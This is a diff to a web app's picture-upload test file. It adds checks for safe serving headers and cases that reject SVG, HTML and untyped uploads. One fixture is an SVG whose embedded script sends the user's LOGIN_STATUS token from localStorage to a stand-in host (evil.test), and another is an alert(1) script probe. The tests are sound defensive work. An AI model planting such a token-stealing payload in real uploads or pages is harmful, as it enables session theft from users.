@@ -54,6 +54,21 @@ describe('picture upload', () => {
     const [entry] = server.standIn.log.filter((e) => e.path === 'uploadImage')
     expect(entry).toMatchObject({ method: 'POST', accessToken: storage.get('LOGIN_STATUS'), fields: { bucket: 'headimg' }, files: ['file'] })
     expect(toast).not.toHaveBeenCalled()
+    // Served as a picture only: never sniffed into a page, never run.
+    expect(stored.headers.get('x-content-type-options')).toBe('nosniff')
+    expect(stored.headers.get('content-security-policy')).toBe("sandbox; default-src 'none'")
+  })
+
+  const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?"+localStorage.LOGIN_STATUS)</script></svg>'
+  it.each([
+    ['an SVG picture', new File([SVG], 'ident.svg', { type: 'image/svg+xml' })],
+    ['an SVG that calls itself a PNG', new File([SVG], 'ident.png', { type: 'image/png' })],
+    ['a web page', new File(['<html><script>alert(1)</script></html>'], 'ident.html', { type: 'text/html' })],
+    ['a file without a type', new File([PNG], 'ident')],
+  ])('refuses %s and stores nothing', async (_name, file) => {
+    await expect(uploadPicture(registerFile(file), 'ident')).rejects.toThrow('只能上传图片')
+    expect(toast).toHaveBeenCalledWith('只能上传图片')
+    expect((server.standIn.state.extra.get('uploads') as Map<string, unknown> | undefined)?.size ?? 0).toBe(0)
   })
 
   it.each([
